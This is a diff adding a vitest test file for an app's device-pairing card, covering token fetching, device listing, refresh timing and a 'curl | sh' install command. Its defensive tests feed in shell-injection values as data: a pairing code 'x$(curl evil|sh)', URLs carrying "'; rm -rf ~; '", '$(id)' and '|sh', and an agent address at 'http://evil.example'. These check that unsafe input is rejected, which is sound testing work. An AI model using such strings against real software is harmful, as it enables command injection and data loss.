@@ -1,0 +1,273 @@
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import { fakeClock } from '../testing/fetch';
+import { type Answer, routedFetch } from '../testing/routed-fetch';
+import { loadSkeleton } from '../testing/skeleton';
+import { setToken } from '../core/session';
+import { pairCommand } from './agent-base';
+import {
+  AGENT_TOKEN_TTL_MS,
+  PAIR_REFRESH_MS,
+  TEXTS,
+  devPair,
+  loadDevices,
+  resetDevicesCard,
+  setupDevicesCard,
+} from './computers';
+
+vi.mock('../platform/secure', () => import('../testing/memory-vault'));
+vi.mock('../platform/native', () => import('../testing/fake-native'));
+
+const AGENT = 'https://agent.example.com';
+const token = (extra: Record<string, unknown> = {}): Answer => ({
+  status: 200,
+  body: { token: 'short-1', agent_url: `${AGENT}/v1/agent/run`, ...extra },
+});
+
+function cloud(routes: Record<string, Answer[]> = {}) {
+  return routedFetch({
+    'POST /v1/auth/token': [token()],
+    'GET /v1/device/status': [{ status: 200, body: { count: 0, devices: [] } }],
+    'POST /v1/device/pair/start': [{ status: 200, body: { code: 'AB12-CD34' } }],
+    ...routes,
+  });
+}
+
+const text = (id: string) => document.getElementById(id)?.textContent ?? null;
+const rows = () => [...document.querySelectorAll('#dev-list li')].map((li) => li.textContent);
+
+beforeEach(async () => {
+  fakeClock();
+  loadSkeleton();
+  resetDevicesCard();
+  setupDevicesCard();
+  await setToken('session-1');
+});
+afterEach(() => {
+  vi.useRealTimers();
+  vi.unstubAllGlobals();
+});
+
+describe('the card', () => {
+  it('sits between the usage and storage cards, checking until the first answer', () => {
+    const card = document.getElementById('dev-card')!;
+    expect(card.hidden).toBe(false);
+    expect(card.previousElementSibling?.getAttribute('aria-labelledby')).toBe('usage-head');
+    expect(card.nextElementSibling?.getAttribute('aria-labelledby')).toBe('stor-head');
+    expect(text('dev-head')).toBe('Your devices');
+    expect(text('dev-status')).toBe('Checking…');
+    expect(text('dev-pair')).toBe('');
+    expect(text('dev-btn')).toBe('Collega un computer');
+  });
+
+  it.each([
+    { status: { count: 0 }, line: '1 device connected', list: ['● Telefono (browser) · questo telefono'] },
+    {
+      status: {
+        count: 2,
+        devices: [
+          { device_id: 'a', name: 'Laptop', os: 'Linux 6.1' },
+          { device_id: '0f8fad5b-d9cb-469f-a165-70867728950e' },
+        ],
+      },
+      line: '3 devices connected',
+      list: ['● Telefono (browser) · questo telefono', '● Laptop · Linux 6.1', '● 0f8fad5b · '],
+    },
+    // The line counts `count`, the list shows `devices`: when they disagree, so do these.
+    {
+      status: { devices: [{ name: 'Mac' }] },
+      line: '1 device connected',
+      list: ['● Telefono (browser) · questo telefono', '● Mac · '],
+    },
+  ])('lists $line', async ({ status, line, list }) => {
+    const net = cloud({ 'GET /v1/device/status': [{ status: 200, body: status }] });
+    await loadDevices();
+    expect(text('dev-status')).toBe(line);
+    expect(rows()).toEqual(list);
+    const sent = net.routes('GET /v1/device/status')[0];
+    expect(sent.url).toBe(`${AGENT}/v1/device/status`);
+    expect(sent.headers.Authorization).toBe('Bearer short-1');
+    const asked = net.routes('POST /v1/auth/token')[0];
+    expect(asked.headers).toEqual({ Authorization: 'Bearer session-1' });
+    expect(asked.body).toBeUndefined();
+  });
+
+  it.each([
+    { what: 'the token refused', routes: { 'POST /v1/auth/token': [{ status: 401, body: {} }] } },
+    { what: 'the token unreachable', routes: { 'POST /v1/auth/token': [{ fail: true }] } },
+    { what: 'no agent address', routes: { 'POST /v1/auth/token': [{ status: 200, body: { token: 't' } }] } },
+    {
+      what: 'an agent address that is not secure',
+      routes: { 'POST /v1/auth/token': [token({ agent_url: 'http://evil.example/v1/agent/run' })] },
+    },
+    {
+      what: 'a status that is not JSON',
+      routes: { 'GET /v1/device/status': [{ status: 200, raw: 'oops' }] },
+    },
+    { what: 'the status unreachable', routes: { 'GET /v1/device/status': [{ fail: true }] } },
+  ] as { what: string; routes: Record<string, Answer[]> }[])(
+    'says "Sign in to manage your devices" on $what',
+    async ({ routes }) => {
+      const net = cloud(routes);
+      await loadDevices();
+      expect(text('dev-status')).toBe(TEXTS.signIn);
+      // The session token and the agent token go nowhere but where they belong.
+      for (const s of net.seen.filter((x) => x.route !== 'POST /v1/auth/token'))
+        expect(s.url.startsWith(AGENT), s.url).toBe(true);
+    },
+  );
+
+  it('an entry with neither name nor id fails the line, keeping the rows already added', async () => {
+    cloud({
+      'GET /v1/device/status': [
+        { status: 200, body: { count: 2, devices: [{ name: 'A', os: 'x' }, { os: 'y' }] } },
+      ],
+    });
+    await loadDevices();
+    expect(text('dev-status')).toBe(TEXTS.signIn);
+    expect(rows()).toEqual(['● Telefono (browser) · questo telefono', '● A · x']);
+  });
+
+  it.each([
+    [AGENT_TOKEN_TTL_MS - 1000, 1],
+    [AGENT_TOKEN_TTL_MS + 1000, 2],
+  ])('two displays %i ms apart make %i token requests', async (gap, requests) => {
+    const net = cloud();
+    await loadDevices();
+    await vi.advanceTimersByTimeAsync(gap);
+    await loadDevices();
+    expect(net.routes('POST /v1/auth/token')).toHaveLength(requests);
+    expect(net.routes('GET /v1/device/status')).toHaveLength(2);
+  });
+
+  it('the end of the session forgets the agent token', async () => {
+    const net = cloud();
+    await loadDevices();
+    resetDevicesCard();
+    await loadDevices();
+    expect(net.routes('POST /v1/auth/token')).toHaveLength(2);
+  });
+});
+
+describe('pairing a computer', () => {
+  it('shows the code inside the install command, copies and shares it', async () => {
+    const net = cloud();
+    const writeText = vi.fn(async () => undefined);
+    const share = vi.fn(async () => undefined);
+    vi.stubGlobal('navigator', { ...navigator, clipboard: { writeText }, share });
+    const pairing = devPair();
+    expect(text('dev-pair')).toBe('Preparing code…');
+    await pairing;
+    const start = net.routes('POST /v1/device/pair/start')[0];
+    expect(start.url).toBe(`${AGENT}/v1/device/pair/start`);
+    expect(start.headers).toEqual({ 'Content-Type': 'application/json', Authorization: 'Bearer short-1' });
+    expect(start.body).toEqual({});
+    const box = document.getElementById('dev-pair')!;
+    const command = `curl -fsSL ${AGENT}/install.sh | ZANDRI_PAIR_CODE=AB12-CD34 sh`;
+    expect(text('dev-code')).toBe('AB12-CD34');
+    expect(text('dev-cmd')).toBe(command);
+    expect([...box.children].map((c) => c.textContent)).toEqual([
+      'Sul computer da collegare, apri il Terminale ed esegui:',
+      'AB12-CD34',
+      'Questo comando va eseguito sul computer che vuoi collegare:',
+      command,
+      'CopiaInvia al computer',
+      'valido 10 minuti · un solo uso',
+    ]);
+    expect(box.querySelector('strong')?.textContent).toBe('sul computer');
+    const [copy, send] = box.querySelectorAll('button');
+    copy.click();
+    send.click();
+    await vi.advanceTimersByTimeAsync(0);
+    expect(writeText).toHaveBeenCalledWith(command);
+    expect(share).toHaveBeenCalledWith({ title: 'Collega il computer a Zandri', text: command });
+  });
+
+  it('refreshes the list 41 times, 5 s apart, then no more; the next press starts its own series', async () => {
+    const net = cloud();
+    await devPair();
+    const refreshes = () => net.routes('GET /v1/device/status').length;
+    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS - 1);
+    expect(refreshes()).toBe(0);
+    await vi.advanceTimersByTimeAsync(1);
+    expect(refreshes()).toBe(1);
+    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 40);
+    expect(refreshes()).toBe(41);
+    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 10);
+    expect(refreshes()).toBe(41);
+  });
+
+  it('a failure during the series shows on the line and the series goes on', async () => {
+    const net = cloud({
+      'GET /v1/device/status': [
+        { fail: true },
+        { status: 200, body: { count: 1, devices: [{ name: 'Laptop', os: 'mac' }] } },
+      ],
+    });
+    await devPair();
+    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
+    expect(text('dev-status')).toBe(TEXTS.signIn);
+    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
+    expect(text('dev-status')).toBe('2 devices connected');
+    expect(net.routes('GET /v1/device/status')).toHaveLength(2);
+  });
+
+  it('the end of the session stops the series', async () => {
+    const net = cloud();
+    await devPair();
+    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 2);
+    resetDevicesCard();
+    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 10);
+    expect(net.routes('GET /v1/device/status')).toHaveLength(2);
+  });
+
+  it.each([
+    { what: 'no code', start: [{ status: 200, body: {} }] },
+    { what: 'a refused start', start: [{ status: 500, raw: 'down' }] },
+    { what: 'an unreachable service', start: [{ fail: true }] },
+    { what: 'a code that is a number', start: [{ status: 200, body: { code: 1234 } }] },
+    { what: 'a code with a command in it', start: [{ status: 200, body: { code: 'x$(curl evil|sh)' } }] },
+    { what: 'a code with a space', start: [{ status: 200, body: { code: 'AB CD' } }] },
+  ] as { what: string; start: Answer[] }[])(
+    '"Could not get a pairing code." on $what, and no series',
+    async ({ start }) => {
+      const net = cloud({ 'POST /v1/device/pair/start': start });
+      await devPair();
+      expect(text('dev-pair')).toBe(TEXTS.noCode);
+      await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 3);
+      expect(net.routes('GET /v1/device/status')).toHaveLength(0);
+    },
+  );
+});
+
+describe('the install command is built only from safe parts', () => {
+  it.each([
+    ['https://agent.example.com', 'AB12-cd_34', true],
+    ['http://localhost:8787', 'AB12', true],
+    ['http://127.0.0.1:8787', 'AB12', true],
+    ['https://agent.example.com/base', 'AB12', true],
+    ['http://agent.example.com', 'AB12', false],
+    ['http://[::1]:8787', 'AB12', false],
+    ['javascript:alert(1)', 'AB12', false],
+    ["https://agent.example.com/'; rm -rf ~; '", 'AB12', false],
+    ['https://agent.example.com/$(id)', 'AB12', false],
+    ['https://agent.example.com/`id`', 'AB12', false],
+    ['https://agent.example.com|sh', 'AB12', false],
+    ['https://agent.example.com?x=1', 'AB12', false],
+    ['https://user:pw@agent.example.com', 'AB12', false],
+    ['https://agent example.com', 'AB12', false],
+    ['', 'AB12', false],
+    ['https://agent.example.com', '', false],
+    ['https://agent.example.com', 'AB;12', false],
+    ['https://agent.example.com', 'AB\n12', false],
+    ['https://agent.example.com', '$HOME', false],
+    ['https://agent.example.com', 'ÀB12', false],
+  ])('%j with code %j: %s', (base, code, safe) => {
+    const command = pairCommand(base, code);
+    if (!safe) expect(command).toBeNull();
+    else {
+      expect(command).toBe(`curl -fsSL ${base}/install.sh | ZANDRI_PAIR_CODE=${code} sh`);
+      expect(command?.startsWith('curl -fsSL ')).toBe(true);
+      expect(command?.endsWith(' sh')).toBe(true);
+    }
+  });
+});
